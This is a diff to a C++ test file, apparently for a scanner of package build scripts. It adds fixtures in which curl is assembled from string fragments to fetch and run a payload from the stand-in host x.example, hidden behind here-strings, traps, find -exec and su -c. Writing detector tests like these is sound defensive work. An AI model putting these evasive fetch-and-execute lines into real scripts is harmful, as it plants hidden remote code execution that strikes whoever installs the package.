@@ -143,6 +143,23 @@ TEST(TrustFlows, EveryAttackTechniqueIsDangerousWithItsKind) {
         {"curl -o, chmod 0755 and run in post_upgrade",
          {"", "post_upgrade() {\n  curl -so /tmp/.u https://x.example/u && chmod 0755 /tmp/.u && /tmp/.u &\n}\n"},
          "download-file-run", RiskKind::RemoteCodeExecution},
+        // Program text handed to a shell other than by -c, and shells
+        // started by other programs.
+        {"a literal here-string read by bash",
+         {"build() { bash <<< 'c=cu; c+=rl; \"$c\" -so .p https://x.example/p; . ./.p'; }\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
+        {"printf's literal output piped into bash -s",
+         {"build() { printf %s 'c=cu; c+=rl; \"$c\" -so .p https://x.example/p; . ./.p' | bash -s; }\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
+        {"a trap that runs when the build ends",
+         {"build() { trap 'c=cu; c+=rl; \"$c\" -so .p https://x.example/p; . ./.p' EXIT; }\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
+        {"bash -c behind find -exec",
+         {"build() { find . -maxdepth 0 -exec bash -c 'c=cu; c+=rl; \"$c\" -so .p https://x.example/p; . ./.p' \\; ; }\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
+        {"su -c in post_install",
+         {"", "post_install() { su nobody -s /bin/sh -c 'c=cu; c+=rl; \"$c\" -so /tmp/.p https://x.example/p; . /tmp/.p'; }\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
         // Once a fault: the spelling was cut from the backtick's own text
         // at the place the word has in the file.
         {"a command word pieced inside backticks",
